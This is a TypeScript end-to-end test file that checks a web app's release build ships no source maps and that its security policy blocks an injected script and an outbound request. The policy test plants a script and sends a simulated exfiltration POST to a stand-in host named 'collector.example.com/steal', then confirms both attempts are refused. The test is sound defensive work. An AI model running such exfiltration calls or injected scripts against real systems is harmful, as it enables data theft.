/*
 * Checks a built copy of the app from two sides: its files on disk, read straight from the build
 * directory, and its page in a browser, where two forbidden acts are tried and the refusals
 * recorded. Neither test depends on the other, so they can run in any order.
 */
import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { expect, openApp, test } from './fixtures';

const appDir = process.env.E2E_APP_DIR ?? 'dist';

test.describe('the release build', () => {
  test('ships no source maps and no references to them', () => {
    const files = readdirSync(appDir, { recursive: true, encoding: 'utf8' });
    expect(files.filter((file) => file.endsWith('.map'))).toEqual([]);
    const scripts = files.filter((file) => file.endsWith('.js'));
    // With no scripts found, the loop below would run zero times and the test would pass on
    // nothing.
    expect(scripts.length).toBeGreaterThan(0);
    for (const file of scripts)
      expect(readFileSync(join(appDir, file), 'utf8')).not.toContain('sourceMappingURL');
  });

  test('runs under its own security policy, which refuses planted scripts and foreign connections', async ({
    page,
  }) => {
    await openApp(page);
    await expect(page.getByRole('button', { name: 'GET STARTED' })).toBeVisible();
    await page.evaluate(() => {
      const seen: string[] = [];
      Object.assign(window, { seenViolations: seen });
      // Listening starts before the two attempts, or their refusals could go unrecorded.
      document.addEventListener('securitypolicyviolation', (event) => seen.push(event.effectiveDirective));
      const planted = document.createElement('script');
      planted.textContent = 'window.plantedRan = true';
      document.head.append(planted);
      void fetch('https://collector.example.com/steal', { method: 'POST', body: 'x' }).catch(() => {});
    });
    // Violation events arrive some time after the attempts, in no promised order, hence the poll
    // and the loose match.
    await expect
      .poll(() => page.evaluate(() => (window as unknown as { seenViolations: string[] }).seenViolations))
      .toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']));
    expect(await page.evaluate(() => 'plantedRan' in window)).toBe(false);
  });
});
